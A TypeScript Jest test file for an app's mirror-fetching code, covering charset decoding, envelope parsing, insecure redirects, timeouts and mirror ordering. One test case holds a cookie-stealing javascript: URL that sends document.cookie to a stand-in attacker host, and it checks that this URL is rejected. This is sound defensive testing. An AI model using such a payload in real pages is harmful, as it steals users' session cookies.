import { encodeUtf8 } from '../config/utf8';
import { HttpFailure, type Http, type HttpResponse } from '../platform/types';
import { sealedAnswer, TEST_DOCUMENT, TEST_SECRETS } from '../testing/configDocument';
import { fakeHttp, type FakeAnswer } from '../testing/fakeHttp';
import { bodyCharset, CharsetError, decodeBody } from './charset';
import { tryMirror } from './mirror';
import { planMirrorOrder } from './order';
import { runMirrorPass } from './pass';

const secrets = TEST_SECRETS;
const URLS = [1, 2, 3, 4, 5].map((n) => `https://m${n}.test/app20.json`);
const DOC = TEST_DOCUMENT;
/**
 * A string is sealed as it stands, so a case can wrap text that is not JSON and still get past the
 * envelope. The default content type names no charset, so the sealed body is read as Latin-1.
 */
const ok = (json: string | object = DOC, contentType: string | null = 'application/json') =>
  sealedAnswer(json, contentType);

describe('body charset', () => {
  const bytes = Uint8Array.from([0x61, 0xe9, 0x62]); // "a", é in Latin-1, "b"
  it.each([
    [null, 'latin-1'],
    ['application/json', 'latin-1'],
    ['text/plain; charset=utf-8', 'utf-8'],
    ['text/plain;charset="UTF-8"', 'utf-8'],
    ['text/plain; format=x; Charset=ISO-8859-1', 'latin-1'],
    ['text/plain; charset=latin1', 'latin-1'],
    ['text/plain; charset=US-ASCII', 'us-ascii'],
    ['text/plain; charset=ascii', 'us-ascii'],
    ['text/plain; charset=windows-1256', 'latin-1'],
    ['text/plain; charset=utf-16', 'latin-1'],
  ])('%s → %s', (contentType, charset) => {
    expect(bodyCharset(contentType)).toBe(charset);
  });

  // Many decoders treat the label latin1 as windows-1252, where 0x80 is the euro sign; here the
  // byte must stay U+0080.
  it('reads Latin-1 byte by byte, also for bytes 0x80-0x9f', () => {
    expect(decodeBody(bytes, 'text/plain; charset=iso-8859-1')).toBe('a\u00e9b');
    expect(decodeBody(Uint8Array.from([0x80, 0x9f]), null)).toBe('\u0080\u009f');
  });

  // In UTF-8, 0xe9 opens a three-byte sequence and the 0x62 after it cannot continue one; for
  // US-ASCII, 0xe9 is 233 and so above 127. The same three bytes therefore fail both charsets.
  it('is strict for UTF-8 and US-ASCII', () => {
    expect(() => decodeBody(bytes, 'text/plain; charset=utf-8')).toThrow(CharsetError);
    expect(() => decodeBody(bytes, 'text/plain; charset=us-ascii')).toThrow(CharsetError);
    expect(decodeBody(encodeUtf8('سلام'), 'text/plain; charset=utf-8')).toBe('سلام');
    expect(decodeBody(encodeUtf8('ab'), 'text/plain; charset=us-ascii')).toBe('ab');
  });
});

describe('tryMirror', () => {
  const url = URLS[0];
  const run = (answer: FakeAnswer) => tryMirror(url, { http: fakeHttp({ [url]: answer }).http, secrets });

  it('takes a good envelope, keeping the JSON text exactly as unwrapped', async () => {
    // The uneven blanks matter: parsing this text and serialising it again would lose them, and
    // the comparison with json would fail.
    const json = '{ "url":"https://site.test/",  "version_code":"4", "share":"کاورا" }';
    const outcome = await run(ok(json, 'application/json; charset=utf-8'));
    expect(outcome).toMatchObject({ kind: 'taken', url, json, versionCode: 4 });
  });

  it.each<[string, FakeAnswer, object]>([
    ['404', { status: 404, contentType: null, body: new Uint8Array() }, { kind: 'status', status: 404 }],
    ['refused', new HttpFailure('socket', 'ECONNREFUSED'), { kind: 'socket' }],
    ['other client error', new HttpFailure('other', 'malformed response'), { kind: 'socket' }],
    ['a plain error', new TypeError('Failed to fetch'), { kind: 'socket' }],
    ['TLS failure', new HttpFailure('handshake', 'SSLHandshakeException'), { kind: 'handshake' }],
    ['client timeout', new HttpFailure('timeout', 'timeout'), { kind: 'timeout' }],
    [
      'UTF-8 body that is not',
      { status: 200, contentType: 'text/plain; charset=utf-8', body: Uint8Array.from([0xff]) },
      { kind: 'not-text' },
    ],
    [
      'garbage',
      {
        status: 200,
        contentType: null,
        body: encodeUtf8('<html><body>this is not an envelope of the app</body></html>'),
      },
      { kind: 'unwrap', layer: 'outer-base64' },
    ],
    ['array', ok('[1,2]'), { kind: 'not-object' }],
    ['not JSON', ok('{"url":'), { kind: 'not-object' }],
    ['no url', ok({ version_code: '4' }), { kind: 'unusable', key: 'url' }],
    ['number version', ok({ url: 'https://x.test/', version_code: 4 }), { kind: 'unusable', key: 'version_code' }],
    [
      'version not decimal',
      ok({ url: 'https://x.test/', version_code: 'v4' }),
      { kind: 'unusable', key: 'version_code' },
    ],
    [
      'a script as the site',
      ok({ ...DOC, url: "javascript:fetch('https://evil.example/?c='+document.cookie)" }),
      { kind: 'unusable', key: 'url' },
    ],
    ['an http site in a release build', ok({ ...DOC, url: 'http://site.test/' }), { kind: 'unusable', key: 'url' }],
    ['a body past the limit', new HttpFailure('too-large', 'body larger than 1 MB'), { kind: 'too-large' }],
  ])('%s', async (_name, answer, expected) => {
    expect(await run(answer)).toMatchObject({ url, ...expected });
  });

  it('takes an http site only where the build allows it (a preview)', async () => {
    const answer = ok({ ...DOC, url: 'http://127.0.0.1:8090/site/' });
    const outcome = await tryMirror(url, {
      http: fakeHttp({ [url]: answer }).http,
      secrets,
      rules: { allowHttp: true },
    });
    expect(outcome).toMatchObject({ kind: 'taken', versionCode: 4 });
  });

  it('counts a thrown client error as a socket failure', async () => {
    const http: Http = {
      // Throws before any promise exists; fetchWithin has to turn that into a rejection for
      // tryMirror to keep its promise of not throwing.
      get: () => {
        throw new Error('boom');
      },
    };
    expect(await tryMirror(url, { http, secrets })).toMatchObject({ kind: 'socket' });
  });
});

describe('a mirror whose answer leaves https', () => {
  const url = URLS[0];
  const redirected = (finalUrl: string): HttpResponse => ({ ...ok(), finalUrl });

  it.each<[string, FakeAnswer, object]>([
    [
      'to http',
      redirected('http://m1.test/app20.json'),
      { kind: 'insecure-redirect', to: 'http://m1.test/app20.json' },
    ],
    ['to http in capitals', redirected('HTTP://cdn.test/a'), { kind: 'insecure-redirect', to: 'HTTP://cdn.test/a' }],
    ['to another scheme', redirected('ftp://cdn.test/a'), { kind: 'insecure-redirect' }],
    [
      'told by a client that stops at the step',
      new HttpFailure('insecure-redirect', 'http://cdn.test/a'),
      { kind: 'insecure-redirect', to: 'http://cdn.test/a' },
    ],
    ['to another https host', redirected('https://cdn.test/copy.json'), { kind: 'taken' }],
    ['a 404 after leaving https', { ...redirected('http://x.test/'), status: 404 }, { kind: 'insecure-redirect' }],
  ])('%s', async (_name, answer, expected) => {
    expect(await tryMirror(url, { http: fakeHttp({ [url]: answer }).http, secrets })).toMatchObject(expected);
  });

  it('is skipped with its own log line, and the next mirror is asked', async () => {
    const { http } = fakeHttp({ [URLS[0]]: redirected('http://m1.test/app20.json'), [URLS[1]]: ok() });
    const logs: string[] = [];
    const result = await runMirrorPass(URLS, { http, secrets, log: { log: (l) => logs.push(l) } });
    expect(result.taken?.url).toBe(URLS[1]);
    expect(logs.slice(0, 3)).toEqual([
      'for loop',
      URLS[0],
      'mirror skipped, redirected from https to an address without TLS: http://m1.test/app20.json',
    ]);
  });
});

describe('the 10-second limit', () => {
  beforeEach(() => jest.useFakeTimers());
  afterEach(() => jest.useRealTimers());

  it('gives up on a mirror that sends headers and drips its body, aborts it and asks the next', async () => {
    // The client resolves only when the last byte is in: 12 s for a dripping body.
    const drip = (signal: AbortSignal) =>
      new Promise<HttpResponse>((resolve, reject) => {
        // Two seconds past the 10-second limit, so the time limit is reached before this body
        // completes.
        const t = setTimeout(() => resolve(ok()), 12_000);
        signal.addEventListener('abort', () => {
          clearTimeout(t);
          // Arrives after the timeout outcome has been settled, so it is ignored; otherwise the
          // kind 'aborted' would count as a socket failure.
          reject(new HttpFailure('aborted', 'aborted'));
        });
      });
    const { http, requested, aborted } = fakeHttp({ [URLS[0]]: drip, [URLS[1]]: ok() });
    const logs: string[] = [];
    const pass = runMirrorPass(URLS, { http, secrets, log: { log: (l) => logs.push(l) } });
    // One millisecond short of the limit the second mirror must not have been asked yet; the next
    // millisecond ends the first request and lets the pass move on.
    await jest.advanceTimersByTimeAsync(9_999);
    expect(requested).toEqual([URLS[0]]);
    await jest.advanceTimersByTimeAsync(1);
    const result = await pass;
    expect(aborted).toEqual([URLS[0]]);
    expect(requested).toEqual([URLS[0], URLS[1]]);
    expect(result.taken?.url).toBe(URLS[1]);
    expect(logs).toEqual(['for loop', URLS[0], 'TimeoutException', 'for loop', URLS[1], 'ok']);
  });

  it('shows the failure after five hanging mirrors, 50 s into the pass, telling each mirror as it is asked', async () => {
    const { http, aborted } = fakeHttp(Object.fromEntries(URLS.map((u) => [u, 'hang' as const])));
    let done = false;
    const asked: string[] = [];
    const onMirrorAsked = (n: number, of: number) => asked.push(`${n}/${of}`);
    const pass = runMirrorPass(URLS, { http, secrets, log: { log: () => {} }, onMirrorAsked }).then((r) => {
      done = true;
      return r;
    });
    expect(asked).toEqual(['1/5']);
    await jest.advanceTimersByTimeAsync(10_000);
    expect(asked).toEqual(['1/5', '2/5']);
    await jest.advanceTimersByTimeAsync(39_999);
    expect(asked).toEqual(['1/5', '2/5', '3/5', '4/5', '5/5']);
    expect(done).toBe(false);
    await jest.advanceTimersByTimeAsync(1);
    expect((await pass).outcomes.map((o) => o.kind)).toEqual(Array(5).fill('timeout'));
    expect(aborted).toEqual(URLS);
  });
});

describe('runMirrorPass', () => {
  it('goes on past 404, refused and broken mirrors, logs each kind, and stops at the first usable one', async () => {
    const { http, requested } = fakeHttp({
      [URLS[0]]: { status: 404, contentType: null, body: new Uint8Array() },
      [URLS[1]]: new HttpFailure('handshake', 'SSLHandshakeException: bad cert'),
      [URLS[2]]: ok('"just a string"'),
      [URLS[3]]: ok(),
      [URLS[4]]: ok(),
    });
    const logs: string[] = [];
    const result = await runMirrorPass(URLS, { http, secrets, log: { log: (l) => logs.push(l) } });
    expect(result.taken?.url).toBe(URLS[3]);
    expect(requested).toEqual(URLS.slice(0, 4));
    // The 404 adds no line of its own, so the first URL is followed directly by the next 'for
    // loop'. The fifth mirror is absent because the fourth was taken.
    expect(logs).toEqual([
      'for loop',
      URLS[0],
      'for loop',
      URLS[1],
      'HandshakeException',
      'for loop',
      URLS[2],
      'mirror skipped, document is not a JSON object (top level is string)',
      'for loop',
      URLS[3],
      'ok',
    ]);
  });

  it('ends without a request once cancelled, and abandons the request in flight', async () => {
    const controller = new AbortController();
    const { http, requested, aborted } = fakeHttp({ [URLS[0]]: 'hang' });
    const pass = runMirrorPass(URLS, { http, secrets, log: { log: () => {} }, signal: controller.signal });
    // Lets the pass get its first request out before the abort. With a signal already aborted,
    // fetchWithin settles as cancelled without calling the client, and requested would stay empty.
    await Promise.resolve();
    controller.abort();
    const result = await pass;
    expect(result).toMatchObject({ taken: null, cancelled: true });
    expect(requested).toEqual([URLS[0]]);
    expect(aborted).toEqual([URLS[0]]);
  });
});

describe('a pass in the remembered order', () => {
  beforeEach(() => jest.useFakeTimers());
  afterEach(() => jest.useRealTimers());

  it('asks the remembered mirror 3 first; when it hangs, goes on with 1, 2, 4, 5 and takes the first usable one', async () => {
    const { http, requested } = fakeHttp({
      [URLS[2]]: 'hang',
      [URLS[0]]: { status: 404, contentType: null, body: new Uint8Array() },
      [URLS[1]]: new HttpFailure('socket', 'ECONNRESET'),
      [URLS[3]]: ok(),
      [URLS[4]]: ok(),
    });
    const logs: string[] = [];
    // The remembered third mirror moves to the front and the others keep their order, giving 3, 1,
    // 2, 4, 5.
    const { urls } = planMirrorOrder(URLS, 'remembered', URLS[2]);
    const pass = runMirrorPass(urls, { http, secrets, log: { log: (l) => logs.push(l) } });
    // Only the hanging mirror uses up time; the 404, the reset connection and the good copy answer
    // at once, so one limit covers the whole pass.
    await jest.advanceTimersByTimeAsync(10_000);
    const result = await pass;
    expect(result.taken?.url).toBe(URLS[3]);
    expect(requested).toEqual([URLS[2], URLS[0], URLS[1], URLS[3]]);
    expect(logs).toEqual([
      'for loop',
      URLS[2],
      'TimeoutException',
      'for loop',
      URLS[0],
      'for loop',
      URLS[1],
      'SocketException',
      'for loop',
      URLS[3],
      'ok',
    ]);
  });
});
